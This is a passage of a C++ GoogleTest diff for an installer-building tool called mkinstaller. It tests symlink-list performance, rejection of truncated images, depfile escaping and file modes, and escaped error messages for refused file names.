+  put(t, "zv", "#!/bin/sh\n", 0755);
+  put(t, "bin/tool", "tool\n", 0755);
+  std::string list, want;
+  for (int i = 0; i < 40000; i++) {
+    char line[64];
+    snprintf(line, sizeof line, "bin/link%06d", i);
+    list += std::string("zvtool-target-name-xx|") + line + "\n";
+    want += std::string("symlink zorvane/") + line + " -> zvtool-target-name-xx\n";
+  }
+  ASSERT_GT(list.size(), size_t{1} << 20);
+  put(t, "symlinks", list, 0644);
+  const std::string inst = tmp / "inst";
+  zvtest::makeImage(t, inst);
+  if (HasFatalFailure()) return;
+  const auto start = std::chrono::steady_clock::now();
+  RunResult r = mk({"--list", inst});
+  const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
+  EXPECT_EQ(r.exitCode(), 0);
+  EXPECT_EQ(r.err, "");
+  // Packing it takes a fraction of a second; reading it back must not take
+  // the square of its lines.
+  EXPECT_LT(took, 2.0) << "--list took " << took << " s";
+  std::string shown;
+  for (size_t at = 0; at < r.out.size();) {
+    size_t nl = r.out.find('\n', at);
+    nl = nl == std::string::npos ? r.out.size() : nl + 1;
+    if (r.out.compare(at, 8, "symlink ") == 0) shown += r.out.substr(at, nl - at);
+    at = nl;
+  }
+  EXPECT_TRUE(shown == want) << "the symlink lines differ: " << shown.size() << " bytes shown, "
+                             << want.size() << " wanted";
+
+  const auto checkStart = std::chrono::steady_clock::now();
+  RunResult c = mk({"--check", inst});
+  const double checkTook = std::chrono::duration<double>(std::chrono::steady_clock::now() - checkStart).count();
+  EXPECT_EQ(c.exitCode(), 0) << c.err;
+  EXPECT_LT(checkTook, 2.0) << "--check took " << checkTook << " s";
+}
+
+// --- The installer started through the dynamic loader ---
+
+TEST(MkinstallerReviewLoader, InstallsAndNamesItsOwnFile) {
+  const std::string loader = "/lib64/ld-linux-x86-64.so.2";
+  if (!fs::exists(loader)) GTEST_SKIP() << loader << " is missing";
+  TempDir tmp;
+  const std::string t = cleanTree(tmp);
+  const std::string inst = tmp / "inst";
+  zvtest::makeImage(t, inst);
+  if (HasFatalFailure()) return;
+
+  std::string tmpdir;
+  const std::string dest = tmp / "dest";
+  RunResult good = install(tmp, {loader, inst, dest}, &tmpdir);
+  EXPECT_EQ(good.exitCode(), 0) << good.err;
+  EXPECT_EQ(names(tmpdir), "");
+  EXPECT_EQ(readFile(dest + "/lib/data"), "some data\n");
+  EXPECT_EQ(readFile(dest + "/zv"), productZv());
+
+  const std::string image = readFile(inst);
+  const zv_image_record rec = zvtest::readRecord(inst);
+  for (uint64_t cut : {rec.kvapball.offset + 10, static_cast<uint64_t>(image.size()) - 1}) {
+    SCOPED_TRACE("cut at " + std::to_string(cut));
+    const std::string p = tmp / "cut";
+    writeFile(p, image.substr(0, cut), 0755);
+    const std::string d = tmp / "dest-cut";
+    RunResult r = install(tmp, {loader, p, d}, &tmpdir);
+    EXPECT_EQ(r.exitCode(), 1);
+    EXPECT_EQ(r.err, "installer: " + fs::canonical(p).string() + " is incomplete (" + std::to_string(cut) +
+                         " of " + std::to_string(image.size()) + " bytes): fetch it again\n");
+    EXPECT_EQ(names(tmpdir), "");
+    EXPECT_FALSE(fs::exists(d));
+  }
+}
+
+// --- The depfile ---
+
+bool plainPath(const std::string &s) { return s.find_first_of(" \t#\\:$\n\r") == std::string::npos; }
+
+TEST(MkinstallerReviewDepfile, ColonsEscapedAndModeFromTheUmask) {
+  TempDir tmp;
+  ASSERT_TRUE(plainPath(tmp.path())) << "the expected depfile is written for a plain directory name";
+  const std::string t = tmp / "my:tree";
+  put(t, "zv", "#!/bin/sh\n", 0755);
+  put(t, "a:b", "colon\n", 0644);
+  put(t, "sub/c:d", "colon below\n", 0644);
+  const std::string stub = tmp / "stub", kvap = tmp / "kvap";
+  fs::copy_file(zvtest::binPath("installer-stub"), stub);
+  fs::copy_file(zvtest::binPath("kvap"), kvap);
+  const std::string te = tmp / "my\\:tree";
+  struct Row {
+    const char *umask;
+    mode_t mode;
+    bool before;  // an older depfile of mode 0600 is replaced
+  } rows[] = {{"022", 0644, false}, {"027", 0640, false}, {"077", 0600, false}, {"000", 0666, false},
+              {"022", 0644, true}};
+  int n = 0;
+  for (const Row &row : rows) {
+    SCOPED_TRACE(std::string("umask ") + row.umask + (row.before ? ", over an older depfile" : ""));
+    const std::string dir = tmp / ("out" + std::to_string(n++));
+    fs::create_directories(dir);
+    const std::string out = dir + "/inst", dep = dir + "/inst.d";
+    if (row.before) writeFile(dep, "older\n", 0600);
+    RunResult r = zvtest::run({"/bin/sh", "-c", std::string("umask ") + row.umask + "; exec \"$0\" \"$@\"",
+                               zvtest::mkinstaller(), "-q", "--stub", stub, "--kvap", kvap, "--depfile", dep, t,
+                               out});
+    ASSERT_EQ(r.exitCode(), 0) << r.err;
+    EXPECT_EQ(r.err, "");
+    EXPECT_EQ(readFile(dep), out + ": \\\n  " + stub + " \\\n  " + kvap + " \\\n  " + te + " \\\n  " + te +
+                                 "/a\\:b \\\n  " + te + "/sub \\\n  " + te + "/sub/c\\:d \\\n  " + te + "/zv\n");
+    EXPECT_EQ(modeOf(dep), row.mode);
+    EXPECT_EQ(names(dir), "inst\ninst.d\n");
+  }
+
+  // make reads each name with a colon as one prerequisite: up to date now,
+  // out of date once such a file is newer than OUT.
+  const char *make = "/usr/bin/make";
+  if (access(make, X_OK) != 0) {
+    std::printf("make is not installed: the depfile is not read by it\n");
+    return;
+  }
+  const std::string dir = tmp / "out0";
+  writeFile(dir + "/Makefile", dir + "/inst:\n\t@:\ninclude " + dir + "/inst.d\n");
+  RunOptions o;
+  o.cwd = dir;
+  RunResult fresh = zvtest::run({make, "-q", dir + "/inst"}, o);
+  EXPECT_EQ(fresh.exitCode(), 0) << fresh.out << fresh.err;
+  const timespec later[2] = {{time(nullptr) + 100, 0}, {time(nullptr) + 100, 0}};
+  ASSERT_EQ(utimensat(AT_FDCWD, (t + "/sub/c:d").c_str(), later, 0), 0);
+  RunResult stale = zvtest::run({make, "-q", dir + "/inst"}, o);
+  EXPECT_EQ(stale.exitCode(), 1) << stale.out << stale.err;
+}
+
+// A name with a line break cannot be written for make: the installer is
+// written, the depfile is not, and an older one stays as it was.
+TEST(MkinstallerReviewDepfile, ANameWithANewlineIsRefused) {
+  TempDir tmp;
+  const std::string t = tmp / "tree";
+  put(t, "zv", "#!/bin/sh\n", 0755);
+  put(t, "new\nline", "x\n", 0644);
+  const std::string dir = tmp / "out";
+  fs::create_directories(dir);
+  const std::string out = dir + "/inst", dep = dir + "/inst.d";
+  writeFile(dep, "older\n", 0644);
+  RunResult r = mk({"-q", "--depfile", dep, t, out});
+  EXPECT_EQ(r.exitCode(), 1);
+  EXPECT_EQ(r.err, "mkinstaller: " + t +
+                       "/new\\x0aline: a name with a line break cannot be written to a depfile; the "
+                       "installer was written, the depfile not\n");
+  EXPECT_EQ(readFile(dep), "older\n");
+  EXPECT_EQ(names(dir), "inst\ninst.d\n");
+  RunResult c = mk({"--check", out});
+  EXPECT_EQ(c.exitCode(), 0) << c.err;
+}
+
+// --- A refused name is shown escaped once ---
+
+TEST(MkinstallerReviewNames, ARefusedNameIsEscapedOnce) {
+  const std::string kindFix =
+      "remove it: the payload carries only files, directories and symbolic links; have zv install "
+      "make it if the product needs it";
+  struct Row {
+    const char *what;
+    std::string name, shown;
+  } rows[] = {
+      {"a newline", "fi\nfo", "fi\\x0Afo"},
+      {"a tab", "fi\tfo", "fi\\x09fo"},
+      {"a backslash", "fi\\fo", "fi\\\\fo"},
+  };
+  for (const Row &row : rows) {
+    SCOPED_TRACE(row.what);
+    TempDir tmp;
+    const std::string t = tmp / "tree";
+    put(t, "zv", "#!/bin/sh\n", 0755);
+    ASSERT_EQ(mkfifo((t + "/" + row.name).c_str(), 0644), 0);
+    const std::string dir = tmp / "out";
+    fs::create_directories(dir);
+    RunResult r = mk({"-q", t, dir + "/inst"});
+    EXPECT_EQ(r.exitCode(), 1);
+    EXPECT_EQ(r.err, "mkinstaller: " + t + "/" + row.shown + ": FIFO: " + kindFix + "\nmkinstaller: 1 entry of " +
+                         t + " cannot be carried by an installer; nothing was written\n");
+    EXPECT_EQ(names(dir), "");
+  }
+}
+
+}  // namespace
